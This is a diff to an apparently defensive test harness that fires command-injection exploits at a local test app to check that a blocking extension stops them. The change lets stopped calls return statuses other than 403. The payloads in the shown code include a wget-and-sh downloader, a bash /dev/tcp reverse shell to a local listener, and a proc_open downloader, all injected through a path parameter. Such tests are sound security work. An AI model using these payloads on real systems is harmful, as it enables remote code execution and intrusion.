@@ -97,8 +97,13 @@ def intended(b, url):
     return len(uses)
 
 
-def exploits(stack, b, url, outside_dir):
-    """Sends every exploit; returns a list of result dicts (one per exploit)."""
+def exploits(stack, b, url, outside_dir, blocked_status=(403,)):
+    """Sends every exploit; returns a list of result dicts (one per exploit).
+
+    blocked_status: the statuses a stopped exploit may come back with (the
+    extension answers 403; an application whose own error handler renders
+    the stopped call replaces it with its error page's status).
+    """
     protected = stack.velk.active and stack.velk.mode == "block"
     mdir = stack.path("markers")
     os.makedirs(mdir, exist_ok=True)
@@ -139,7 +144,7 @@ def exploits(stack, b, url, outside_dir):
         ("downloader to /tmp through shell_exec", "cmd-shell_exec", lambda m: b.get(
             url + "a=diag&fn=shell_exec&path=" + q(
                 ". ; wget -q %s -O %s/dl.sh && sh %s/dl.sh" % (
-                    dl_script("cmd-shell_exec"), stack.path("tmp"), stack.path("tmp"))))),
+                    dl_script("cmd-shell_exec"), stack.tmp, stack.tmp)))),
         ("reverse shell through exec", "revshell", lambda m: b.get(url + "a=diag&fn=exec&path=" + q(
             ". ; bash -c 'bash -i >& /dev/tcp/127.0.0.1/%d 0>&1'" % listener.port))),
         ("downloader through proc_open", "cmd-proc_open", lambda m: b.get(url + "a=diag&fn=proc_open&path=" + q(
@@ -160,7 +165,7 @@ def exploits(stack, b, url, outside_dir):
             results.append(res)
             if protected:
                 blocked = [v for v in new if v.get("action") == "blocked"]
-                if ran or r.status != 403 or not blocked:
+                if ran or r.status not in blocked_status or not blocked:
                     raise Failure("exploit not stopped: %s (status %d, payload ran %s, verdicts %s)\n%s"
                                   % (what, r.status, ran, res["verdicts"], r.text[:600]))
             elif not stack.velk.active and not ran:
